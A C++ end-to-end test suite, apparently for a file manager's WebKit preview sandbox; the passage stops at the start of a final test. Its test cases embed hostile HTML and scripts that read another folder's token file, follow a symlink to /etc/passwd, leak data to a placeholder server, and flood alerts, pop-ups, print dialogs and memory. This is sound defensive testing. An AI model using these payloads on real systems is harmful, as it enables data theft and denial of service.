// Untrusted local pages on the real engine, chosen from the file list of the main window with a
// desktop of the test program's own: each hostile page does one thing, and afterwards nothing
// was written under the home folder, nothing reached the local server, nothing from another
// folder was read, and the next file chosen is shown.
#include "BrowserHarness.h"
#include "RecordingServer.h"
#include "TestDesktop.h"
#include "base/GHandles.h"
#include "browser/engine/context/BrowserContext.h"
#include "browser/engine/windows/DownloadHandler.h"
#include "gui/MainWindowFixture.h"
#include "support/FolderListed.h"
#include "support/ModalAnswers.h"
#include "support/TempDir.h"

#include <gtk/gtkunixprint.h>
#include <gtkmm/filechooserdialog.h>
#include <webkit2/webkit2.h>

#include <filesystem>
#include <fstream>
#include <map>
#include <regex>

#include <sys/stat.h>
#include <unistd.h>

using namespace qmtest;
namespace fs = std::filesystem;

namespace {

// Every file under the home folder, with its size; with `stores`, also under the folders where
// the engine keeps what a session stores, less the sandbox's own note of each web process.
std::map<std::string, std::uintmax_t> files_of_the_person(bool stores = false) {
    std::map<std::string, std::uintmax_t> files;
    std::vector<const char*> folders{g_get_home_dir()};
    if (stores) folders.insert(folders.end(), {g_get_user_data_dir(), g_get_user_cache_dir()});
    for (const char* folder : folders) {
        std::error_code error;
        for (auto it = fs::recursive_directory_iterator(folder, error);
             it != fs::recursive_directory_iterator(); it.increment(error)) {
            const std::string path = it->path().string();
            if (it->is_regular_file(error) && path.find("/.flatpak/webkit-") == std::string::npos)
                files[path] = it->file_size(error);
        }
    }
    return files;
}

// True while the view shows nothing but white.
bool snapshot_is_blank(WebKitWebView* view) {
    GtkAllocation size;
    gtk_widget_get_allocation(GTK_WIDGET(view), &size);
    auto pixbuf = Glib::wrap(gdk_pixbuf_get_from_window(gtk_widget_get_window(GTK_WIDGET(view)), 0,
                                                        0, size.width, size.height));
    if (!pixbuf) return true;
    const guint8* pixels = pixbuf->get_pixels();
    for (int y = 0; y < pixbuf->get_height(); ++y) {
        for (int x = 0; x < pixbuf->get_width(); ++x) {
            const guint8* p = pixels + y * pixbuf->get_rowstride() + x * pixbuf->get_n_channels();
            if (p[0] < 200 || p[1] < 200 || p[2] < 200) return false;
        }
    }
    return true;
}

std::string with(std::string text, const std::map<std::string, std::string>& values) {
    for (const auto& [name, value] : values) {
        text = std::regex_replace(text, std::regex("\\{\\{" + name + "\\}\\}"), value);
    }
    return text;
}

struct HostileCase {
    const char* name;
    const char* html;        // {{SERVER}}: the recording server, {{SECRET}}: another folder's path
    const char* title = "";  // the page's title once its scripts ran, when checked
    const char* stopped_text = "";  // the made page replaces it, saying this
    bool click = false;             // the person clicks the page once
    bool from_web = false;          // served by the server, reached through a shortcut
    std::size_t windows = 0;        // pop-up windows it may open
    int prints = 0;                 // print dialogs it may raise
    bool refused = false;           // the bar says the page was kept from the network
};

// Counts and cancels every print dialog: the program's, which run_modal hands to the test's
// hook, and any the engine runs on its own, which only a look at the screen finds.
struct PrintDialogCloser {
    PrintDialogCloser() { poll = qm::SourceId(g_timeout_add(100, on_poll, this)); }
    // Counts the hook's `dialog` when it is a print dialog; whether it was.
    bool counted(Gtk::Dialog& dialog) {
        if (!is_print_dialog(GTK_WIDGET(dialog.gobj()))) return false;
        ++count;
        return true;
    }
    // By its class, not its type's name: the program's dialog is a gtkmm subtype.
    static bool is_print_dialog(GtkWidget* window) { return GTK_IS_PRINT_UNIX_DIALOG(window); }
    static gboolean on_poll(gpointer data) {
        auto& self = *static_cast<PrintDialogCloser*>(data);
        GList* windows = gtk_window_list_toplevels();
        for (GList* node = windows; node; node = node->next) {
            auto* window = GTK_WIDGET(node->data);
            // A window run_modal runs is left to the hook, which is called with it.
            if (is_print_dialog(window) && gtk_widget_get_visible(window) &&
                !qm::runs_modal(GTK_WINDOW(window))) {
                ++self.count;
                gtk_dialog_response(GTK_DIALOG(window), GTK_RESPONSE_CANCEL);
            }
        }
        g_list_free(windows);
        return G_SOURCE_CONTINUE;
    }
    int count = 0;
    qm::SourceId poll;
};

class PageBoxTest : public MainWindowTest {
protected:
    void SetUp() override {
        fs::create_directories(dir / "site");
        fs::create_directories(dir / "secret");
        write("secret/config.js", "var TOKEN = 'tok-4711';");
        // As an unpacked archive may hold them: a link out to the root, and one to a sibling.
        fs::create_directory_symlink("/", dir / "site/root");
        fs::create_directory_symlink(dir / "secret", dir / "site/next-door");
        write("site/next.html", "<!DOCTYPE html><title>Next</title><p>next");
        server.answers["/attachment"] = {"application/octet-stream", "xxxx",
                                         "attachment; filename=attachment.bin"};
        answer_modal_windows({}, [this](Gtk::Dialog& dialog) {
            if (!prints.counted(dialog)) ++dialogs;
            dialog.response(Gtk::RESPONSE_CANCEL);
        });
    }
    void TearDown() override {
        stop_answering_modal_windows();
        MainWindowTest::TearDown();
    }
    void write(const std::string& name, const std::string& text) {
        std::ofstream(dir / name, std::ios::binary) << text;
    }
    qm::MainWindow& show_site() {
        WindowOptions options;
        options.real_engine = true;
        qm::MainWindow& f = show(options);
        f.browser->signal_finished().connect(
            [this](const std::string& url) { done.push_back(url); });
        f.browser->signal_status_text().connect(
            [this](const std::string& text) { statuses.push_back(text); });
        EXPECT_TRUE(run_until([&] { return !f.last_completed_location_.empty(); },
                              std::chrono::seconds(30)));
        f.folder_panes().open_location(dir / "site/");
        EXPECT_TRUE(run_until([&] {
            return f.folder_panes().list().folder() == dir / "site" &&
                   qmtest::folder_listed(f.folder_panes().list());
        }));
        return f;
    }
    void choose(const std::string& name) {
        auto& list = window->folder_panes().list();
        window->folder_panes().clear_selection();
        for (int row = 0; row < list.row_count(); ++row) {
            if (list.shown_name(row) == name) return list.select_row(row);
        }
        ADD_FAILURE() << "no row " << name;
    }
    qm::WebKitBrowser& engine() { return dynamic_cast<qm::WebKitBrowser&>(*window->browser); }
    std::string title() {
        const gchar* title = webkit_web_view_get_title(engine().view());
        return title ? title : "";
    }
    std::string evaluate(const std::string& script) {
        return evaluate_script(engine().view(), script);
    }
    // A click of the person's in the middle of the page.
    void click_page() {
        GtkWidget* view = GTK_WIDGET(engine().view());
        for (GdkEventType type : {GDK_BUTTON_PRESS, GDK_BUTTON_RELEASE}) {
            GdkEvent* event = gdk_event_new(type);
            event->button.window = GDK_WINDOW(g_object_ref(gtk_widget_get_window(view)));
            event->button.x = 100;
            event->button.y = 100;
            event->button.button = GDK_BUTTON_PRIMARY;
            event->button.time = GDK_CURRENT_TIME;
            gdk_event_set_device(event, gdk_seat_get_pointer(gdk_display_get_default_seat(
                                            gtk_widget_get_display(view))));
            gtk_main_do_event(event);
            gdk_event_free(event);
        }
    }

    RecordingServer server;
    ConnectionCounter listener;
    PrintDialogCloser prints;
    std::vector<std::string> done;
    std::vector<std::string> statuses;
    int dialogs = 0;
};

class SandboxE2E : public PageBoxTest, public ::testing::WithParamInterface<HostileCase> {};

TEST_P(SandboxE2E, AHostilePageKeepsToItsBox) {
    const HostileCase& c = GetParam();
    const std::map<std::string, std::string> values{{"SERVER", server.root()},
                                                    {"SECRET", dir / "secret"}};
    std::string html = with(c.html, values);
    html = with(html, {{"LISTENER", listener.root()}});
    std::string chosen = std::string(c.name) + (c.from_web ? ".url" : ".html");
    if (c.from_web) {
        server.answers["/" + std::string(c.name)] = {"text/html", html, ""};
        write("site/" + chosen, "[DEFAULT]\r\nBASEURL=" + server.root() + "/" + c.name + "\r\n");
    } else {
        write("site/" + chosen, html);
    }
    auto before = files_of_the_person();
    qm::MainWindow& f = show_site();

    choose(chosen);
    if (*c.stopped_text) {
        ASSERT_TRUE(
            run_until([&] { return title() == "ページを停止しました"; }, std::chrono::seconds(60)))
            << "the page was not stopped";
        EXPECT_NE(evaluate("document.body.innerText").find(c.stopped_text), std::string::npos);
        EXPECT_EQ(f.browser->location(), dir / ("site/" + chosen)) << "under the page's address";
    } else {
        const std::string shown =
            c.from_web ? server.root() + "/" + c.name : dir / ("site/" + chosen);
        ASSERT_TRUE(run_until([&] { return !done.empty() && done.back() == shown; },
                              std::chrono::seconds(30)))
            << "the page was not shown";
    }
    if (c.click) {
        // A click before the page is laid out where it shows hits nothing in it.
        ASSERT_TRUE(wait_until_ready_for_input(engine().view()));
        click_page();
    }
    if (*c.title) {
        // The page says what it found once its attempts are over.
        EXPECT_TRUE(run_until([&] { return title() == c.title; }, std::chrono::seconds(20)))
            << title();
    }
    if (c.prints) {
        EXPECT_TRUE(run_until([&] { return prints.count >= c.prints; }, std::chrono::seconds(20)))
            << "no print dialog";
    }
    if (c.refused) {
        // The request refused says nothing to the page, but the bar does.
        EXPECT_TRUE(run_until([&] { return !engine().page_bar().notice().empty(); },
                              std::chrono::seconds(20)))
            << "no word of the refused request";
    }

    // The next file chosen is shown, whatever the page is doing.
    choose("next.html");
    EXPECT_TRUE(run_until(
        [&] { return !done.empty() && done.back() == dir / "site/next.html" && title() == "Next"; },
        std::chrono::seconds(30)))
        << "the next file was not shown";
    // A page of the server's, asked for after: once the server has seen it, what the hostile
    // page sent out before would have reached it too.
    const std::string after = server.root() + "/after";
    engine().navigate(after);
    EXPECT_TRUE(run_until(
        [&] {
            const auto requests = server.requests();
            return !done.empty() && done.back() == after &&
                   std::count(requests.begin(), requests.end(), "/after") == 1;
        },
        std::chrono::seconds(30)))
        << "the server's page was not shown";

    if (!c.from_web) {
        EXPECT_EQ(server.requests(), std::vector<std::string>{"/after"}) << "phoned out";
    }
    for (const std::string& request : server.requests())
        EXPECT_EQ(request.find("leak"), std::string::npos) << "told the server: " << request;
    EXPECT_EQ(listener.connections(), 0) << "connected out";
    EXPECT_EQ(files_of_the_person(), before) << "a file was written";
    EXPECT_LE(engine().own_window_count(), c.windows) << "pop-ups";
    if (c.click) {
        EXPECT_EQ(engine().own_window_count(), c.windows) << "the click's own pop-up";
    }
    EXPECT_EQ(prints.count, c.prints) << "print dialogs";
}

// Reads another folder's file through the program's whole-text address, as it was and with a
// guessed token, synchronously and not, and tells the server what it got.
constexpr const char* kReadOwnAddresses =
    "<title>?</title><script>var got = [];"
    "for (var a of ['quillmere-text:///{{SECRET}}/config.js?charset=UTF-8',"
    " 'quillmere-text://00000000000000000000000000000000/{{SECRET}}/config.js?charset=UTF-8',"
    " 'quillmere-file:///{{SECRET}}/config.js']) {"
    " try { var x = new XMLHttpRequest(); x.open('GET', a, false); x.send();"
    " got.push(x.responseText) } catch (e) {} }"
    "Promise.allSettled(['quillmere-text:///{{SECRET}}/config.js?charset=UTF-8'].map(a =>"
    " fetch(a).then(r => r.text()).then(t => got.push(t)))).then(() => {"
    " var read = got.join('').includes('4711');"
    " if (read) new Image().src = '/leak-' + encodeURIComponent(got.join());"
    " document.title = read ? 'read' : 'kept' })</script>";

const HostileCase kHostilePages[] = {
    {"ScriptFromAnotherFolder",
     "<script src='file://{{SECRET}}/config.js'></script>"
     "<script>document.title = typeof TOKEN == 'undefined' ? 'none' : TOKEN</script>",
     "none"},
    {"ExistenceProbe",
     "<title>?</title><script src='file://{{SECRET}}/config.js' "
     "onload='document.title=\"exists\"' onerror='document.title=\"unknown\"'></script>",
     "unknown"},
    {"StyleAndFontFromAnotherFolder",
     "<link rel=stylesheet href='file://{{SECRET}}/config.js'>"
     "<style>@font-face{font-family:x;src:url(file://{{SECRET}}/config.js)}</style>"
     "<p style='font-family:x'>x<iframe src='file://{{SECRET}}/config.js'></iframe>"
     "<script>onload=()=>{try{document.title=frames[0].document.body.textContent.includes("
     "'4711')?'read':'kept'}catch(e){document.title='kept'}}</script>",
     "kept"},
    {"DownloadLinkOfABlob",
     "<body><script>var a=document.createElement('a');a.download='blob.bin';"
     "a.href=URL.createObjectURL(new Blob(['x'.repeat(1000)]));document.body.append(a);"
     "a.click();document.title='clicked'</script>",
     "clicked"},
    {"DownloadLinkOfData",
     "<body><script>var a=document.createElement('a');a.download='data.bin';"
     "a.href='data:application/octet-stream,xxxx';document.body.append(a);a.click()</script>"},
    {"FrameThatIsAnAttachment", "<iframe src='data:application/octet-stream,xxxx'></iframe>"},
    {"WebPageWithAttachmentFrame", "<iframe src='/attachment'></iframe>", "", "", false, true},
    {.name = "ImageOnTheServer", .html = "<img src='{{SERVER}}/image.png'>", .refused = true},
    {.name = "FetchToTheServer",
     .html = "<script>fetch('{{SERVER}}/fetch', {mode:'no-cors'})</script>",
     .refused = true},
    {.name = "BeaconToTheServer",
     .html = "<script>navigator.sendBeacon('{{SERVER}}/beacon', 'data')</script>",
     .refused = true},
    {"WebSocketToTheServer",
     "<script>var s = new WebSocket('{{SERVER}}/socket'.replace('http', 'ws'));"
     "s.onerror = s.onclose = () => document.title = 'closed'</script>",
     "closed"},
    {.name = "StyleFromTheServer",
     .html = "<link rel=stylesheet href='{{SERVER}}/style.css'>",
     .refused = true},
    {.name = "FrameOnTheServer",
     .html = "<iframe src='{{SERVER}}/frame'></iframe>",
     .refused = true},
    {.name = "ScriptedNavigationToTheServer",
     .html = "<script>location = '{{SERVER}}/away'</script>",
     .refused = true},
    {.name = "RefreshToTheServer",
     .html = "<meta http-equiv=refresh content='0; url={{SERVER}}/away'>",
     .refused = true},
    {.name = "FormSentToTheServer",
     .html = "<form action='{{SERVER}}/form' method=post><input name=a value=b></form>"
             "<script>document.forms[0].submit()</script>",
     .refused = true},
    {"AlertLoop", "<script>for (;;) alert('again')</script>"},
    {"EndlessScript", "<title>busy</title><script>for (;;) {}</script>", "", "応答しなくなった"},
    {"MemoryHog",
     "<title>hog</title><script>var kept=[];(function grow(){for(var i=0;i<64;i++)"
     "kept.push(new Float64Array(1<<20).fill(i));setTimeout(grow,0)})()</script>",
     "", "メモリ"},
    {"PrintLoop", "<script>for (var i = 0; i < 20; i++) print(); document.title='printed'</script>",
     "printed", "", false, false, 0, 1},
    {"PopupsWithoutAClick",
     "<script>for (var i = 0; i < 20; i++) open('about:blank'); document.title='asked'</script>",
     "asked"},
    // The program's own addresses answer no page: neither a web page reached through a shortcut
    // nor a local page reads a file or learns that it exists through them.
    {"WholeTextReadFromAWebPage", kReadOwnAddresses, "kept", "", false, true},
    {"WholeTextReadFromALocalPage", kReadOwnAddresses, "kept"},
    {"WholeTextExistenceProbe",
     "<title>?</title><script src='quillmere-text:///{{SECRET}}/config.js?charset=UTF-8' "
     "onload='document.title=\"exists\"' onerror='document.title=\"unknown\"'></script>",
     "unknown", "", false, true},
    // Links beside the page lead where they point: out of its folder they are outside it.
    {"LinkToTheRootOutOfTheFolder",
     "<link rel=stylesheet href='root/etc/passwd' onload='document.title=\"read\"' "
     "onerror='document.title=\"kept\"'>",
     "kept"},
    {"ScriptThroughALinkToASibling",
     "<script src='next-door/config.js'></script>"
     "<script>document.title = typeof TOKEN == 'undefined' ? 'none' : TOKEN</script>",
     "none"},
    // What a local page makes is a local page too.
    {"WebSocketFromABlobPageItMade",
     "<script>location = URL.createObjectURL(new Blob([\"<script>var s = new WebSocket('"
     "{{SERVER}}/socket'.replace('http', 'ws')); s.onerror = s.onclose = () => "
     "document.title = 'closed'</\" + \"script>\"], {type: 'text/html'}))</script>",
     "closed"},
    {"ConnectionHints",
     "<link rel=preconnect href='{{LISTENER}}'><link rel=dns-prefetch href='{{LISTENER}}'>"
     "<link rel=prefetch href='{{LISTENER}}/next'><body onload='document.title=\"loaded\"'>",
     "loaded"},
    // In a handler written in the element, a bare open() is the document's: it would empty the
    // page and stop whatever load is under way.
    {"PopupFloodFromOneClick",
     "<body style='height:100vh' onclick='for (var i = 0; i < 50; i++) "
     "window.open(\"about:blank\"); document.title = \"opened\"'>",
     "opened", "", true, false, 1},
};

// The bar over a local page that was kept from the network lets the person load it, for that
// page only: the next file chosen is kept from it again.
TEST_F(PageBoxTest, ExternalContentLoadsOnlyWhenThePersonAllowsIt) {
    write("site/remote.html", with("<img src='{{SERVER}}/picture.png'><script>alert('hi')</script>",
                                   {{"SERVER", server.root()}}));
    write("site/again.html", with("<img src='{{SERVER}}/again.png'>", {{"SERVER", server.root()}}));
    show_site();
    qm::PageBar& bar = engine().page_bar();
    choose("remote.html");
    ASSERT_TRUE(run_until([&] { return !bar.notice().empty() && !bar.text().empty(); }))
        << "no bar over the page";
    EXPECT_EQ(bar.text(), "ページのメッセージ: hi") << "the page's alert beside the notice";
    EXPECT_EQ(server.requests(), std::vector<std::string>{});
    bar.activate_action();
    EXPECT_TRUE(run_until([&] { return !server.requests().empty(); }, std::chrono::seconds(20)));
    EXPECT_EQ(server.requests(), std::vector<std::string>{"/picture.png"});

    choose("again.html");
    ASSERT_TRUE(run_until([&] { return !bar.notice().empty(); })) << "the picture not refused";
    // Once the server has seen a page asked for after, it would have seen the picture too.
    engine().navigate(server.root() + "/after");
    ASSERT_TRUE(run_until([&] { return server.requests().size() >= 2; }, std::chrono::seconds(20)));
    EXPECT_EQ(server.requests(), (std::vector<std::string>{"/picture.png", "/after"}))
        << "allowed again";
}

// A page's alerts show in the bar without taking the keyboard, and only the first few.
TEST_F(PageBoxTest, AlertsGoToTheBarAndKeepTheFocus) {
    write("site/alerts.html",
          "<script>for (var i = 1; i <= 6; i++) alert('message ' + i); "
          "document.title = confirm('sure?') + ' ' + prompt('name?')</script>");
    qm::MainWindow& f = show_site();
    Gtk::TreeView& rows = f.folder_panes().list().view();
    rows.grab_focus();
    choose("alerts.html");
    ASSERT_TRUE(run_until([&] { return title() == "false null"; }, std::chrono::seconds(20)));
    EXPECT_EQ(engine().page_bar().text(), "ページのメッセージ: message 3")
        << "the later ones are dropped";
    EXPECT_EQ(f.get_focus(), &rows) << "the list keeps the keyboard";
}

// Counts the downloads the engine ends, saved or not, while it lives.
class DownloadEnds {
public:
    DownloadEnds()
        : started_(qm::browser_context(), "download-started",
                   G_CALLBACK(+[](WebKitWebContext*, WebKitDownload* download, gpointer self) {
                       auto& ends = *static_cast<DownloadEnds*>(self);
                       ends.downloads_.emplace_back(
                           download, "finished", G_CALLBACK(+[](WebKitDownload*, gpointer count) {
                               ++*static_cast<int*>(count);
                           }),
                           &ends.count_);
                   }),
                   this) {}
    int count() const { return count_; }

private:
    int count_ = 0;
    std::vector<qm::SignalHandler> downloads_;  // before started_: gone after it
    qm::SignalHandler started_;
};

// What the person saves through the page's menu goes through the save dialog; an existing
// file in the Downloads folder keeps its bytes through a cancelled and a refused download.
TEST_F(PageBoxTest, ADownloadAsksWhereAndNeverReplacesUnasked) {
    const std::string kept = downloads_folder() + "/report.txt";
    write_file(kept, "the person's own");
    server.answers["/report.txt"] = {"text/plain", "from the server",
                                     "attachment; filename=report.txt"};
    server.answers["/page"] = {"text/html",
                               "<a id=a href='/report.txt' download>x</a>"
                               "<script>document.getElementById('a').click()</script>",
                               ""};
    std::vector<std::string> offered;
    bool accept = false;
    answer_modal_windows({}, [&](Gtk::Dialog& dialog) {
        auto& chooser = dynamic_cast<Gtk::FileChooserDialog&>(dialog);
        offered.push_back(chooser.get_current_folder() + "|" + chooser.get_current_name());
        if (accept) chooser.set_current_name("saved.txt");
        dialog.response(accept ? Gtk::RESPONSE_ACCEPT : Gtk::RESPONSE_CANCEL);
    });
    show_site();

    DownloadEnds ends;
    engine().save_linked_file(server.root() + "/report.txt");
    ASSERT_TRUE(run_until([&] { return !offered.empty(); }, std::chrono::seconds(20)));
    EXPECT_EQ(offered.back(), downloads_folder() + "|report.txt");
    ASSERT_TRUE(run_until([&] { return ends.count() == 1; })) << "the cancelled download ends";

    engine().navigate(server.root() + "/page");
    ASSERT_TRUE(run_until(
        [&] { return std::count(statuses.begin(), statuses.end(), qm::kDownloadRefusedText) > 0; },
        std::chrono::seconds(20)));
    EXPECT_EQ(offered.size(), 1u) << "a page's own download asks nothing";
    EXPECT_EQ(read_file(kept), "the person's own");

    accept = true;
    engine().save_linked_file(server.root() + "/report.txt");
    ASSERT_TRUE(run_until(
        [&] {
            return fs::exists(downloads_folder() + "/saved.txt") &&
                   read_file(downloads_folder() + "/saved.txt") == "from the server";
        },
        std::chrono::seconds(20)));
    EXPECT_EQ(read_file(kept), "the person's own");
    EXPECT_EQ(fs::file_size(downloads_folder() + "/saved.txt"), 15u);
}

// The engine's own "download" entries of the page's menu are replaced by ours, which go
// through the save dialog above.
TEST_F(PageBoxTest, ThePagesMenuDownloadsThroughTheHandler) {
    write("site/linked.html",
          "<a href='next.html' style='display:block;height:100vh;font-size:80px'>link</a>");
    show_site();
    choose("linked.html");
    ASSERT_TRUE(run_until([&] { return !done.empty() && done.back() == dir / "site/linked.html"; },
                          std::chrono::seconds(20)));
    std::vector<int> actions;
    qm::SignalHandler menu_shown(engine().view(), "context-menu",
                                 G_CALLBACK(+[](WebKitWebView*, WebKitContextMenu* menu, GdkEvent*,
                                                WebKitHitTestResult*, gpointer found) {
                                     for (GList* item = webkit_context_menu_get_items(menu); item;
                                          item = item->next) {
                                         static_cast<std::vector<int>*>(found)->push_back(
                                             webkit_context_menu_item_get_stock_action(
                                                 WEBKIT_CONTEXT_MENU_ITEM(item->data)));
                                     }
                                     return TRUE;  // no menu on the screen
                                 }),
                                 &actions);
    GtkWidget* view = GTK_WIDGET(engine().view());
    GdkEvent* event = gdk_event_new(GDK_BUTTON_PRESS);
    event->button.window = GDK_WINDOW(g_object_ref(gtk_widget_get_window(view)));
    event->button.x = 60;
    event->button.y = 60;
    event->button.button = GDK_BUTTON_SECONDARY;
    event->button.time = GDK_CURRENT_TIME;
    gdk_event_set_device(
        event, gdk_seat_get_pointer(gdk_display_get_default_seat(gtk_widget_get_display(view))));
    gtk_main_do_event(event);
    gdk_event_free(event);
    ASSERT_TRUE(run_until([&] { return !actions.empty(); }, std::chrono::seconds(20)));
    EXPECT_EQ(std::count(actions.begin(), actions.end(),
                         WEBKIT_CONTEXT_MENU_ACTION_DOWNLOAD_LINK_TO_DISK),
              0);
    EXPECT_GE(std::count(actions.begin(), actions.end(), WEBKIT_CONTEXT_MENU_ACTION_CUSTOM), 1)
        << "our entry in its place";
}

// A shortcut to a file on another machine is not followed: the shortcut itself is shown, never
// this machine's file of the same path.
TEST_F(PageBoxTest, AShortcutToAnotherHostsFileShowsTheShortcut) {
    write("site/other.url",
          "[DEFAULT]\r\nBASEURL=file://otherhost" + dir / "secret/config.js" + "\r\n");
    show_site();
    choose("other.url");
    ASSERT_TRUE(run_until([&] { return !done.empty() && done.back() == dir / "site/other.url"; },
                          std::chrono::seconds(20)));
    EXPECT_EQ(evaluate("document.documentElement.textContent.includes('tok-4711')"), "false");
}

// The id of the engine's web process started for this program, found by its name among our
// descendants (WebKit's sandbox starts it under bubblewrap).
std::vector<int> web_processes() {
    std::map<int, int> parents;
    std::map<int, std::string> names;
    for (const auto& entry : fs::directory_iterator("/proc")) {
        std::string name = entry.path().filename();
        if (name.find_first_not_of("0123456789") != std::string::npos) continue;
        std::ifstream status(entry.path() / "status");
        int pid = std::stoi(name);
        for (std::string line; std::getline(status, line);) {
            if (line.rfind("Name:\t", 0) == 0) names[pid] = line.substr(6);
            if (line.rfind("PPid:\t", 0) == 0) parents[pid] = std::stoi(line.substr(6));
        }
    }
    std::vector<int> found;
    for (const auto& [pid, name] : names) {
        if (name.rfind("WebKitWebProces", 0) != 0) continue;
        for (int up = parents[pid]; up > 1; up = parents[up]) {
            if (up == getpid()) {
                found.push_back(pid);
                break;
            }
        }
    }
    return found;
}

std::string status_line(int pid, const std::string& key) {
    std::ifstream status("/proc/" + std::to_string(pid) + "/status");
    for (std::string line; std::getline(status, line);) {
        if (line.rfind(key + ":", 0) == 0)
            return line.substr(line.find_first_not_of(" \t", key.size() + 1));
    }
    return {};
}

// The engine's web process runs in WebKit's sandbox: a seccomp filter and a mount namespace of
// its own, and the page in it still shows its own folder's pictures.
TEST_F(PageBoxTest, TheWebProcessRunsInTheSandbox) {
    EXPECT_TRUE(webkit_web_context_get_sandbox_enabled(qm::browser_context()));
    EXPECT_TRUE(webkit_web_context_is_ephemeral(qm::browser_context()));
    auto picture = Gdk::Pixbuf::create(Gdk::COLORSPACE_RGB, false, 8, 16, 12);
    picture->save(dir / "site/picture.png", "png");
    write("site/pictured.html", "<img src='picture.png' onload='document.title=naturalWidth'>");
    show_site();
    choose("pictured.html");
    ASSERT_TRUE(run_until([&] { return title() == "16"; }, std::chrono::seconds(20)));
    EXPECT_TRUE(engine().guard_holds()) << "the guard did not say it holds";
    EXPECT_EQ(engine().page_bar().notice(), "");

    std::vector<int> processes = web_processes();
    ASSERT_FALSE(processes.empty()) << "no web process of ours";
    char own[64] = {};
    ASSERT_GT(readlink("/proc/self/ns/mnt", own, sizeof own - 1), 0);
    for (int pid : processes) {
        SCOPED_TRACE(pid);
        EXPECT_EQ(status_line(pid, "Seccomp"), "2") << "a seccomp filter";
        char theirs[64] = {};
        ASSERT_GT(readlink(("/proc/" + std::to_string(pid) + "/ns/mnt").c_str(), theirs,
                           sizeof theirs - 1),
                  0);
        EXPECT_STRNE(theirs, own) << "a mount namespace of its own";
    }
}

// How many origins have local storage or a database in `store`, once it has answered.
int stored_origins(WebKitWebsiteDataManager* store) {
    auto answer = std::make_shared<AsyncText>();  // held by the callback too, should it be late
    webkit_website_data_manager_fetch(
        store,
        static_cast<WebKitWebsiteDataTypes>(WEBKIT_WEBSITE_DATA_LOCAL_STORAGE |
                                            WEBKIT_WEBSITE_DATA_INDEXEDDB_DATABASES),
        nullptr,
        +[](GObject* source, GAsyncResult* result, gpointer data) {
            std::unique_ptr<std::shared_ptr<AsyncText>> held(
                static_cast<std::shared_ptr<AsyncText>*>(data));
            GList* found = webkit_website_data_manager_fetch_finish(
                WEBKIT_WEBSITE_DATA_MANAGER(source), result, nullptr);
            (*held)->text = std::to_string(g_list_length(found));
            g_list_free_full(found, reinterpret_cast<GDestroyNotify>(webkit_website_data_unref));
            (*held)->done = true;
        },
        new std::shared_ptr<AsyncText>(answer));
    EXPECT_TRUE(run_until([&] { return answer->done; })) << "the store did not answer";
    return answer->done ? std::stoi(answer->text) : -1;
}

// Web storage a page writes stays in memory: nothing of it reaches the disk.
TEST_F(PageBoxTest, WebStorageIsNotWrittenToDisk) {
    write(
        "site/storing.html",
        "<script>localStorage.setItem('k', 'v'.repeat(5000)); sessionStorage.k = 'v';"
        "indexedDB.open('db').onsuccess = () => document.title = 'stored:' + localStorage.k.length"
        "</script>");
    show_site();  // the engine's own start-up files come before
    auto before = files_of_the_person(true);
    choose("storing.html");
    ASSERT_TRUE(run_until([&] { return title() == "stored:5000"; }, std::chrono::seconds(20)));
    // The engine's store holds what the page wrote, and answers once it has taken it in.
    WebKitWebsiteDataManager* store =
        webkit_web_context_get_website_data_manager(qm::browser_context());
    EXPECT_EQ(stored_origins(store), 1) << "the page's storage is not in the engine's store";
    // Closed, the page's web process ends, and with it whatever it had to hand on.
    window.reset();
    EXPECT_TRUE(run_until([] { return web_processes().empty(); }, std::chrono::seconds(20)))
        << "the web process outlived its page";
    stored_origins(store);
    EXPECT_EQ(files_of_the_person(true), before);
}

// A PDF, the commonest document people preview, is drawn by the engine's viewer at once, with no
// bar over it, each time it is chosen.
TEST_F(PageBoxTest, APdfShowsAtOnceEveryVisit) {
    // One page saying "Hello PDF", written by hand.
    std::string pdf = "%PDF-1.4\n";
    std::vector<std::size_t> offsets;
    const std::string stream = "BT /F1 24 Tf 40 100 Td (Hello PDF) Tj ET";
    for (const std::string& object :
         {std::string("<< /Type /Catalog /Pages 2 0 R >>"),
          std::string("<< /Type /Pages /Kids [3 0 R] /Count 1 >>"),
          std::string("<< /Type /Page /Parent 2 0 R /MediaBox [0 0 300 200] /Contents 4 0 R "
                      "/Resources << /Font << /F1 5 0 R >> >> >>"),
          "<< /Length " + std::to_string(stream.size()) + " >>\nstream\n" + stream + "\nendstream",
          std::string("<< /Type /Font /Subtype /Type1 /BaseFont /Helvetica >>")}) {
        offsets.push_back(pdf.size());
        pdf += std::to_string(offsets.size()) + " 0 obj\n" + object + "\nendobj\n";
    }
    const std::size_t xref = pdf.size();
    pdf += "xref\n0 6\n0000000000 65535 f \n";
    for (std::size_t offset : offsets) {
        char line[32];
        std::snprintf(line, sizeof line, "%010zu 00000 n \n", offset);
        pdf += line;
    }
    pdf += "trailer\n<< /Size 6 /Root 1 0 R >>\nstartxref\n" + std::to_string(xref) + "\n%%EOF\n";
    write("site/paper.pdf", pdf);
    show_site();
    qm::PageBar& bar = engine().page_bar();
    for (int visit = 0; visit < 2; ++visit) {
        SCOPED_TRACE(visit);
        choose("paper.pdf");
        ASSERT_TRUE(
            run_until([&] { return !done.empty() && done.back() == dir / "site/paper.pdf"; },
                      std::chrono::seconds(30)));
        // The viewer's tool bar and page are drawn: the pane is not left white.
        EXPECT_TRUE(run_until([&] { return !snapshot_is_blank(engine().view()); },
                              std::chrono::seconds(20)))
            << "the PDF was not drawn";
        EXPECT_EQ(bar.notice(), "") << "a bar over the PDF";
        choose("next.html");
        ASSERT_TRUE(run_until([&] { return title() == "Next"; }, std::chrono::seconds(30)));
    }
    EXPECT_EQ(server.requests(), std::vector<std::string>{});
}

// A page whose name is not UTF-8 is shown under the program's own scheme, and is a local page
// there like any other: it reaches no server.
TEST_F(PageBoxTest, APageNamedInAnotherEncodingStaysLocal) {
    write("site/sock\xff.html",
          with("<title>?</title><script>var s = new WebSocket('{{SERVER}}/socket'.replace('http', "
               "'ws')); s.onerror = s.onclose = () => { fetch('{{SERVER}}/fetch').catch(() => "
               "document.title = 'closed') }</script>",
               {{"SERVER", server.root()}}));
    show_site();
    auto& list = window->folder_panes().list();
    for (int row = 0; row < list.row_count(); ++row) {
        if (list.item_path(row) == dir / "site/sock\xff.html") list.select_row(row);
    }
    EXPECT_TRUE(run_until([&] { return title() == "closed"; }, std::chrono::seconds(20)))
        << title();
    EXPECT_EQ(server.requests(), std::vector<std::string>{});
}

// The whole text of a file the person chose is read off the main thread and only while it is a
// regular file: replaced by a pipe, the window goes on and the next file shows.
TEST_F(PageBoxTest, AWholeTextThatBecameAPipeHoldsNothing) {
